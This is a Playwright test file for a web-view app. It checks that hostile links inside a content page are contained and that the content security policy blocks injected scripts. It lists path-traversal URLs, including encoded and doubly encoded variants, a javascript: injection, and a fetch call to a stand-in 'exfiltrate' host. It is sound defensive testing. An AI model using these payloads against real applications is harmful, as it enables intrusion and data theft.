import { PAGE_POLICY_META } from '../tooling/pagePolicy.ts';
import { PAGES, pageRoute } from './app';
import { withoutInterstitials } from './scenario';
import { expect, test, type Page } from './support/test';
import { runSplash } from './support/splash';

// Hostile link forms tapped inside a content page (served with the pages'
// own policy), and the policies themselves.
const DASHBOARD = '/dashboard_1628867373_ecd649c5dc';
const KABSA = '/custompage_1628867778_007f455a60';
const OTHER = 'custompage_1628868015_1459363968';
const MARKER = 'quillet_sys_velmora_error_page';
const TIPS_TITLE = 'أسرار كبسة ناجحة';

type Outcome =
  | 'error page' // the error page replaces the document in the same view
  | 'error sub-page' // a sub-page opens showing the error page
  | 'loads' // the document loads in the same view
  | 'nothing' // the page stays as it is
  | 'launch' // handed to the URL launcher exactly as written
  | 'web page, no second app'; // another origin's document; the app inside it does not start

const ESC = (s: string) => s.replace(/&/g, '&amp;').replace(/"/g, '&quot;');

function hostile(origin: string): [string, string, Outcome][] {
  const port = new URL(origin).port;
  return [
    ['the root', '/', 'error page'],
    ['the shell by relative path', '../../index.html', 'error page'],
    ['the shell folder', '../../', 'error page'],
    ['the shell with a query and fragment', '/index.html?x=1#y', 'error page'],
    ['the shell, slashes encoded for the server to decode', '..%2f..%2findex.html', 'error page'],
    ['the shell, dots encoded', '%2e%2e/%2e%2e/index.html', 'error page'],
    ['the shell, protocol-relative', `//127.0.0.1:${port}/`, 'error page'],
    ['the shell, absolute', `${origin}/index.html`, 'error page'],
    ['the shell under another name of the server', `http://localhost:${port}/`, 'web page, no second app'],
    ['the bundle folder', '/bundle/', 'error page'],
    ['a bundle file', '/bundle/index.js', 'error page'],
    ['a missing extensionless page', 'more-recipes', 'error page'],
    ['a file in other capitals', 'TIPS.HTML', 'error page'],
    ['a file below the page', 'tips.html', 'loads'],
    ['a file below the page, encoded', 'tips%2Ehtml', 'loads'],
    ["another page's folder", `../${OTHER}/index.html`, 'loads'],
    ['a data: document', 'data:text/html,<h1>data</h1>', 'error page'],
    ['a blob: document', `blob:${origin}/00000000-0000-4000-8000-000000000000`, 'error page'],
    ['about:blank', 'about:blank', 'error page'],
    ['a javascript: URL', 'javascript:document.body.textContent="owned"', 'nothing'],
    ['an unknown scheme', 'whatsapp://send?text=x', 'error page'],
    ['the in-app scheme in capitals', 'VELMORAV3://about', 'error page'],
    ['an in-app link with an empty target', 'velmoraV3://', 'nothing'],
    ['an in-app link to no activity', 'velmoraV3://custompage_0000000000_0000000000', 'nothing'],
    ['an in-app sub-path leaving the folder', 'velmoraV3://custompage_1628867778_007f455a60/../../index.html', 'error sub-page'],
    ['an in-app sub-path leaving it, encoded', 'velmorav3://custompage_1628867778_007f455a60/%2e%2e%2f%2e%2e%2findex.html', 'error sub-page'],
    ['an in-app sub-path, doubly encoded', 'velmorav3://custompage_1628867778_007f455a60/%252e%252e%252findex.html', 'error sub-page'],
    ['an in-app sub-path with a backslash', 'velmorav3://custompage_1628867778_007f455a60/..\\..\\index.html', 'error sub-page'],
    ['an in-app missing sub-page, extensionless', 'velmorav3://custompage_1628867778_007f455a60/more', 'error sub-page'],
    ['a mail link in capitals', 'MAILTO:salma@example.com?subject=%D9%83', 'launch'],
    ['a phone link with spaces around', '  tel:+966112345678  ', 'launch'],
  ];
}

const fixture = (href: string) => `<!doctype html><html lang="ar" dir="rtl"><head><meta charset="utf-8">
${PAGE_POLICY_META}
<title>fixture</title><style>a{display:block;padding:12px}</style></head><body>
<h1 id="fixture">fixture</h1>
<a id="hostile" href="${ESC(href)}">hostile</a>
<a id="probe" href="tips.html">probe</a>
</body></html>`;

const top = (page: Page) => page.locator('.route:not(.route-covered)').last();
const pageFrame = (page: Page) => page.locator(`.route[data-route="${KABSA}"] iframe.web-view-frame`);
const urlOf = (frame: ReturnType<typeof pageFrame>) => frame.evaluate((f) => (f as HTMLIFrameElement).contentDocument?.URL ?? '(another origin)');
const routeNames = (page: Page) => page.locator('.route').evaluateAll((els) => els.map((e) => e.getAttribute('data-route') ?? ''));

async function openFixture(page: Page, href: string): Promise<{ errors: string[]; lines: string[] }> {
  const errors: string[] = [];
  const lines: string[] = [];
  page.on('pageerror', (e) => errors.push(e.message));
  page.on('console', (m) => lines.push(m.text()));
  await page.route(`**/downloaded_assets${KABSA}/index.html`, (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: fixture(href) }));
  await page.clock.install();
  await page.goto(withoutInterstitials('/'));
  await runSplash(page);
  const title = PAGES.find((p) => pageRoute(p) === KABSA)!.title;
  await page.locator(`.route[data-route="${DASHBOARD}"]`).getByRole('button', { name: title }).click();
  await expect(pageFrame(page).contentFrame().locator('#fixture')).toBeVisible();
  return { errors, lines };
}

test.describe('hostile links in a page', () => {
  for (const [name, href, outcome] of hostile('http://127.0.0.1:1')) {
    test(`${name}: ${outcome}`, async ({ page, baseURL, csp }) => {
      const origin = new URL(baseURL!).origin;
      const link = hostile(origin).find(([n]) => n === name)![1];
      const { errors, lines } = await openFixture(page, link);
      const doc = pageFrame(page).contentFrame();
      await doc.locator('#hostile').click();

      if (outcome === 'error page') {
        await expect.poll(() => urlOf(pageFrame(page))).toContain(MARKER);
        expect(await routeNames(page)).toEqual([DASHBOARD, KABSA]);
      } else if (outcome === 'error sub-page') {
        await expect.poll(() => routeNames(page)).toEqual([DASHBOARD, KABSA, '']);
        await expect.poll(() => urlOf(top(page).locator('iframe.web-view-frame'))).toContain(MARKER);
      } else if (outcome === 'loads') {
        await expect(doc.locator('h1')).not.toHaveText('fixture');
        expect(await urlOf(pageFrame(page))).not.toContain(MARKER);
      } else if (outcome === 'launch') {
        await expect.poll(() => lines.filter((l) => l.startsWith('[sim:urlLauncher] launch'))).toEqual([
          `[sim:urlLauncher] launch ${JSON.stringify({ url: href.trim(), mode: 'externalApplication' })}`,
        ]);
      } else if (outcome === 'web page, no second app') {
        await expect.poll(() => urlOf(pageFrame(page))).toBe('(another origin)');
        await expect(doc.locator('#app')).toBeAttached();
        expect(await doc.locator('#app *').count()).toBe(0);
      } else {
        // The javascript: URL is refused by the page's policy: no scripts.
        csp.allow((v) => v.directive.startsWith('script-src') && v.blocked === 'inline');
      }
      if (outcome === 'nothing' || outcome === 'launch') {
        // A later tap is handled after the hostile one: by then it has done all it would.
        await doc.locator('#probe').click();
        await expect(doc.locator('h1')).toHaveText(TIPS_TITLE);
        expect(await routeNames(page)).toEqual([DASHBOARD, KABSA]);
        await top(page).getByRole('button', { name: 'Back' }).click();
        await expect(doc.locator('#fixture')).toHaveText('fixture');
      }
      // One app: a single launch ping, and nothing thrown.
      expect(lines.filter((l) => l.startsWith('Ping url -> '))).toHaveLength(1);
      expect(errors).toEqual([]);
    });
  }
});

test.describe('content security policy', () => {
  // (eval cannot be tried from here: the test's own evaluation is exempt from the policy.)
  test('the shell runs no injected inline script and connects to no other host', async ({ page, csp }) => {
    csp.allow(() => true);
    await page.goto(withoutInterstitials('/'));
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true';
      document.head.append(script);
      let fetched = true;
      await fetch('https://example.com/exfiltrate').catch(() => (fetched = false));
      return { injected: (window as unknown as { __injected?: boolean }).__injected === true, fetched };
    });
    expect(outcome).toEqual({ injected: false, fetched: false });
    await expect.poll(() => csp.violations.map((v) => v.directive).sort()).toEqual(['connect-src', 'script-src-elem']);
  });

  test('a content page runs no script of its own', async ({ page, csp }) => {
    csp.allow(() => true);
    await page.clock.install();
    await page.goto(withoutInterstitials('/'));
    await runSplash(page);
    const title = PAGES.find((p) => pageRoute(p) === KABSA)!.title;
    await page.locator(`.route[data-route="${DASHBOARD}"]`).getByRole('button', { name: title }).click();
    const doc = pageFrame(page).contentFrame();
    await expect(doc.locator('h1')).toHaveText(title);
    await doc.locator('body').evaluate((body) => {
      const script = body.ownerDocument.createElement('script');
      script.textContent = 'document.body.dataset.ran = "yes"';
      body.append(script);
    });
    await expect.poll(() => csp.violations.map((v) => `${v.directive} ${v.document.endsWith('/index.html')}`)).toEqual(['script-src-elem true']);
    await expect(doc.locator('body[data-ran]')).toHaveCount(0);
  });
});
